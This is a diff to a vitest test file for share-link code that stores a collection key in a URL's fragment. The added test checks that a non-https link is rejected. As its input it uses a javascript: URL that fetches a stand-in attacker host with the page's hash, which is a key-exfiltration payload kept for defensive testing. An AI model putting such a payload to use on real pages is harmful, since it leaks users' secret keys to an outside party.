@@ -1,5 +1,6 @@
 import { describe, expect, it } from "vitest";
 import { fromB64, generateKey, toHex } from "../core/crypto/libsodium.ts";
+import { unfollowableURLErrorName } from "../core/followable-url.ts";
 import {
   appendCollectionKeyToShareURL,
   extractCollectionKeyFromShareURL,
@@ -25,6 +26,13 @@ describe("the key in a link's fragment", () => {
     const key = btoa(String.fromCharCode(...Array.from({ length: 32 }, (_, i) => i)));
     const url = await appendCollectionKeyToShareURL("https://l.example/", key);
     expect(fragmentOf(url)).toBe("1thX6LZfHDZZKUs92febYZhYRcXddmzfzF2NvTkPNE");
+  });
+
+  it("puts the key in no link that the service answers with another scheme than https", async () => {
+    const key = await generateKey();
+    await expect(
+      appendCollectionKeyToShareURL("javascript:fetch('//evil.example/'+location.hash)", key),
+    ).rejects.toMatchObject({ name: unfollowableURLErrorName });
   });
 
   it("reads a fragment of 64 hexadecimal digits as the key", async () => {
